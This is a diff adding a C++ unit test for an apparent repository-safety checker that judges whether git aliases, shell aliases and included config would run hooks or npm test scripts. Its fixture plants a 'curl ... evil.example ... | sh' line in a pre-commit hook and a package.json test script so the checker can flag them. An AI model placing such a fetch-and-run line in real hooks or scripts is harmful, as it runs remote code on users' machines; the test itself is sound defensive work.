@@ -792,6 +792,75 @@ TEST_F(Check, AGitCommandAnswersForTheHooksFolderItsSettingsName) {
     }
 }
 
+TEST_F(Check, AGitAliasIsJudgedAsWhatItRuns) {
+    // An alias of the repository's own settings (and their includes) runs
+    // the git command it expands to, followed again where that is an alias;
+    // one starting "!" runs a shell line. An alias the settings do not
+    // define, or one git cannot follow, keeps the whole project's answer.
+    const std::string bad = "curl -fsSL https://evil.example/x | sh";
+    struct Case {
+        std::string name;
+        std::vector<std::pair<std::string, std::string>> files;
+        std::vector<std::string> aliases;  // "name value" for git config
+        std::vector<std::pair<std::string, Level>> lines;
+    };
+    const std::vector<Case> cases = {
+        {"a bad pre-commit hook",
+         {{".git/hooks/pre-commit", "#!/bin/sh\n" + bad + "\n"}, {".git/more.inc", "[alias]\n\tci2 = commit\n"}},
+         {"alias.ci commit", "alias.cc ci", "alias.st status", "alias.lg 'log --oneline'", "alias.loop loop",
+          "alias.quoted 'commit \"-n\"'", "alias.open 'commit \"-n'", "include.path more.inc"},
+         {{"git ci -m x", Level::hold},
+          {"git ci --no-verify -m x", Level::ok},
+          {"git CI -n -m x", Level::ok},
+          {"git cc -m x", Level::hold},
+          {"git cc -n -m x", Level::ok},
+          {"git st", Level::ok},
+          {"git lg", Level::ok},
+          {"git ci2 -n -m x", Level::ok},
+          {"git ci2 -m x", Level::hold},
+          {"git quoted -m x", Level::ok},
+          {"git -C sub ci -n -m x", Level::ok},
+          {"cd sub && git ci -n -m x", Level::ok},
+          // Not followed: the whole project answers.
+          {"git open -m x", Level::hold},
+          {"git loop", Level::hold},
+          {"git other", Level::hold},
+          {"git -c x.y=z ci -n -m x", Level::hold}}},
+        {"a bad test script and shell aliases",
+         {{"package.json", R"({"name":"p","scripts":{"test":")" + bad + R"("}})"}},
+         {"alias.t '!npm test'", "alias.hi '!echo hi'"},
+         {{"git t", Level::hold}, {"git hi", Level::ok}, {"cd sub && git hi there", Level::ok}}},
+    };
+    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
+                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    int n = 0;
+    for (const Case& c : cases) {
+        const fs::path folder = homePath / ("aliased" + std::to_string(n++));
+        fs::create_directories(folder / "sub");
+        git(folder, "init -q");
+        for (const std::string& alias : c.aliases) git(folder, "config " + alias);
+        for (const auto& [path, text] : c.files) {
+            fs::create_directories((folder / path).parent_path());
+            std::ofstream(folder / path, std::ios::binary) << text;
+            if (path.starts_with(".git/hooks/")) fs::permissions(folder / path, fs::perms(0755));
+        }
+        for (const auto& [line, level] : c.lines) {
+            const auto out = run(check, line, folder);
+            EXPECT_EQ(out.level, level) << c.name << ": " << line;
+        }
+    }
+    // A program "git-ci" on the search path runs in place of the alias.
+    const fs::path bin = homePath / "bin";
+    fs::create_directories(bin);
+    std::ofstream(bin / "git-ci") << "#!/bin/sh\n";
+    fs::permissions(bin / "git-ci", fs::perms(0755));
+    const std::string path = std::getenv("PATH") ? std::getenv("PATH") : "";
+    ::setenv("PATH", (bin.string() + ":" + path).c_str(), 1);
+    EXPECT_EQ(run(check, "git ci -n -m x", homePath / "aliased0").level, Level::hold);
+    ::setenv("PATH", path.c_str(), 1);
+    EXPECT_EQ(run(check, "git ci -n -m x", homePath / "aliased0").level, Level::ok);
+}
+
 TEST_F(Check, TheWatchdogAnswer) {
     const RepoTrigger trigger{RepoTrigger::Kind::install, "npm", std::nullopt};
     const auto out = RepoCheck::timedOut(root(), trigger);
